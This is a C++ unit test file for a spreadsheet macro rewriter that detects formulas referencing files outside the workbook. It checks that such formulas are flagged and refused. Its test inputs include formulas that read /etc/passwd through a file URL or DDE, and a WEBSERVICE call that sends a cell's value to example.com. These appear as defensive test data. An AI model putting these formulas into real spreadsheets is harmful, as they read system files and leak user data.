#include "platform/excel/vba/file_references.h"
#include "platform/excel/vba/rewriter.h"

#include <gtest/gtest.h>

namespace
{

using xl::vba::outsideReferenceIn;

TEST(FileReferences, FoundWhereAFormulaReachesAnotherFile)
{
    const std::pair<const char*, const char*> cases[] = {
        {"='C:\\dir\\[Budget.xlsx]Sheet1'!A1", "'C:\\dir\\[Budget.xlsx]Sheet1'!"},
        {"=SUM([Book2.xlsm]Data!A1:A3)", "[Book2.xlsm]"},
        {"='file:///etc/passwd'#$passwd.A1", "'file:///etc/passwd'#"},
        {"='/etc/[hostname]hostname'!A1", "'/etc/[hostname]hostname'!"},
        {"=webservice(\"http://example.com/?q=\"&A1)", "webservice("},
        {"=DDE(\"soffice\",\"/etc/passwd\",\"A1\")", "DDE("},
        // The workbook's own: sheets, a range of sheets, tables, quoted text.
        {"='Sheet 1'!A1+Sheet2!B2", ""},
        {"=SUM('Jan:Dec'!B2)", ""},
        {"=SUM(Table1[Sales])+Table1[@[Unit Price]]", ""},
        {"=\"see [Budget.xlsx]\"&A1", ""},
        {"=HYPERLINK(\"file:///home/me/a.xlsx\",\"open\")", ""},
        {"=MYDDE(A1)", ""},
    };
    for (const auto& [formula, reference] : cases)
        EXPECT_EQ(outsideReferenceIn(QString::fromUtf8(formula)), QString::fromUtf8(reference)) << formula;
}

// The statement writing such a formula fails before it runs; a text that is
// no formula is left alone.
TEST(FileReferences, TheStatementWritingOneFailsNamingIt)
{
    const auto result = xl::vba::rewrite(
        QStringLiteral("Sub A()\n"
                       "    Range(\"B1\").Formula = \"='C:\\data\\[Budget.xlsx]Sheet1'!A1\"\n"
                       "    Range(\"B2\").Value = \"Copied from [Budget.xlsx]\"\n"
                       "End Sub\n"));
    EXPECT_TRUE(
        result.source.contains(QStringLiteral("Err.Raise 1004, , \"A formula reaching outside the workbook "
                                              "('C:\\data\\[Budget.xlsx]Sheet1'!) is not supported")))
        << result.source.toStdString();
    EXPECT_EQ(result.source.count(QStringLiteral("A formula reaching outside")), 1)
        << result.source.toStdString();
}

} // namespace
